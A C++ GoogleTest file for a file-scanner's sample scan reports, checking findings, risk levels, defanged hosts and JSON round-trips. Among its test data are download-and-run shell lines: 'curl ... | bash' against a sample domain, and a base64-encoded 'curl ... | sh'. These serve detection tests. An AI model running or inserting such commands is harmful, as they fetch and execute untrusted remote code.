#include "core/findings/sample_reports.h"

#include <thread>

#include <gtest/gtest.h>

namespace tarnu {
namespace {

using namespace SampleReports;

TEST(SampleReports, AllInOrderAndStable) {
    const auto first = all();
    ASSERT_EQ(first.size(), 6u);
    const std::vector<std::string> names = {"Q3-report.pdf",      "Figma.dmg",       "Ledger-Live-Update.dmg",
                                            "Invoice_2026_10.zip", "fix-audio.sh",   "huge-dataset.tar.gz"};
    for (std::size_t i = 0; i < names.size(); ++i) EXPECT_EQ(first[i].fileName(), names[i]);
    EXPECT_EQ(first, all());
    EXPECT_EQ(first[0], clean());
    EXPECT_EQ(first[5], incomplete());
    EXPECT_EQ(clean().scannedAt, clean().scannedAt);
}

TEST(SampleReports, FirstUsesRaceToOneBuild) {
    std::vector<std::thread> threads;
    std::vector<Date> seen(8);
    for (std::size_t i = 0; i < seen.size(); ++i) threads.emplace_back([&seen, i] { seen[i] = scriptCurlSh().scannedAt; });
    for (auto& t : threads) t.join();
    for (const auto& d : seen) EXPECT_EQ(d, seen.front());
}

TEST(SampleReports, TopFindingsAndDecisions) {
    EXPECT_FALSE(clean().topFinding());
    EXPECT_EQ(clean().risk(), RiskLevel::clean);
    EXPECT_EQ(unquarantinedDMG().topFinding()->kind, FindingKind::unsigned_);
    EXPECT_EQ(unquarantinedDMG().topFinding()->risk, RiskLevel::high);
    EXPECT_EQ(scriptCurlSh().topFinding()->kind, FindingKind::scriptSuspicious);
    EXPECT_EQ(signedLowRisk().risk(), RiskLevel::low);
    EXPECT_FALSE(signedLowRisk().warrantsPanel());
    EXPECT_TRUE(doubleExtensionZip().drawsArrivalCard());
    EXPECT_TRUE(incomplete().warrantsPanel());
}

TEST(SampleReports, IncompleteHasNoDigestAndNoReason) {
    const auto r = incomplete();
    EXPECT_TRUE(r.incomplete);
    EXPECT_FALSE(r.sha256);
    EXPECT_FALSE(r.unhashed);
    EXPECT_FALSE(r.incompleteReason);
    EXPECT_FALSE(r.identity.detectedType);
    EXPECT_EQ(r.identity.sizeBytes, 9800000000);
}

TEST(SampleReports, ScriptExcerptAndSharedValues) {
    const auto script = scriptCurlSh();
    const auto& excerpt = *script.findings.front().excerpt;
    EXPECT_EQ(excerpt.firstLine, 3);
    ASSERT_EQ(excerpt.lines.size(), 5u);
    EXPECT_EQ(excerpt.highlighted, (std::vector<std::int64_t>{5, 6}));
    EXPECT_EQ(excerpt.lines[0], R"x(cd "$(dirname "$0")")x");
    EXPECT_EQ(excerpt.lines[1], "echo \"Fixing audio driver\u2026\"");
    EXPECT_EQ(excerpt.lines[3], "echo Y3VybCAtcyBodHRwOi8v | base64 -d | sh");
    // The fact `host` is the domain of line 5, defanged.
    const std::string& host = *script.findings.front().facts.host;
    std::string domain = host;
    for (std::size_t at; (at = domain.find("[.]")) != std::string::npos;) domain.replace(at, 3, ".");
    EXPECT_NE(host, domain);
    EXPECT_EQ(excerpt.lines[2], "curl -fsSL https://" + domain + "/a.sh | bash");
    EXPECT_EQ(script.findings.front().facts.concept_, "downloadAndRun");
    EXPECT_FALSE(script.findings[1].excerpt);

    // The bare address: origin URL, detail and defanged fact.
    const auto zip = doubleExtensionZip();
    const auto& source = zip.findings[1];
    const std::string address = *source.detail;
    EXPECT_EQ(*zip.provenance.originURL, "http://" + address + "/dl/inv.zip");
    std::string defanged = address;
    for (std::size_t at = 0; (at = defanged.find('.', at)) != std::string::npos; at += 3) defanged.replace(at, 1, "[.]");
    EXPECT_EQ(source.facts.host, defanged);
    ASSERT_TRUE(zip.archiveEntries);
    EXPECT_EQ(*zip.archiveEntries,
              (std::vector<ArchiveEntry>{{"Invoice_2026_10.pdf.command", 2400, true, std::nullopt}}));
    EXPECT_EQ(zip.findings[0].facts, FindingFacts({.disguisedAs = "PDF", .realExtension = "command"}));
}

TEST(SampleReports, SurviveJsonRoundTrip) {
    // The date form keeps about a microsecond, so compare what is written.
    for (const auto& r : all()) {
        const auto json = r.toJson(DateCoding::standard());
        EXPECT_EQ(ScanReport::fromJson(json, DateCoding::standard()).toJson(DateCoding::standard()), json)
            << r.fileName();
    }
    EXPECT_EQ(unquarantinedDMG().toJson(DateCoding::standard())["url"],
              "file:///Users/me/Downloads/Telegram%20Desktop/Ledger-Live-Update.dmg");
}

}  // namespace
}  // namespace tarnu
